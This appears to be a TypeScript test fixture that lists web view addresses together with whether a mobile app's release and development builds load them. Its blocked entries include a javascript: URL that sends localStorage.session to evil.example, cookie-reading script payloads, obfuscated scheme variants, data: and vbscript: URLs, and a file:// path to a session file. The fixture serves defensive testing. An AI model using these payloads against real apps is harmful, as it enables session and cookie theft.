/**
 * Addresses a page or the app may hand a web view, with whether a web view of the app loads
 * them: in a release build, and in a development build whose sandbox is on
 * `DEV_SANDBOX_ORIGIN`.
 */
export const DEV_SANDBOX_ORIGIN = 'http://127.0.0.1:8081';

export const ADDRESS_CASES: [address: string, release: boolean, development: boolean][] = [
  ['https://h5.orlivo.test/home?outToken=t', true, true],
  ['HTTPS://H5.ORLIVO.TEST/home', true, true],
  ['http://h5.orlivo.test/home', false, false],
  ['http://127.0.0.1:8081/pages/bridge.html', false, true],
  ['http://localhost:8082/pages/bridge.html', false, true],
  ['javascript:fetch("https://evil.example/?s="+localStorage.session)', false, false],
  ['JaVaScRiPt:alert(document.cookie)', false, false],
  ['  javascript:alert(1)', false, false],
  ['\u0001javascript:alert(1)', false, false],
  ['data:text/html,<script>alert(1)</script>', false, false],
  ['DATA:text/html;base64,PHNjcmlwdD4=', false, false],
  ['blob:https://h5.orlivo.test/0b7c3e1e-4b1d-4f2c-9a5e-3c1f0e2d9a11', false, false],
  ['file:///data/data/com.orlivo/shared_prefs/session.xml', false, false],
  ['content://media/external/images/1', false, false],
  ['intent://scan/#Intent;scheme=zxing;end', false, false],
  ['about:blank', false, false],
  ['vbscript:msgbox(1)', false, false],
  ['https:evil.example', false, false],
  ['//evil.example/phish', false, false],
];
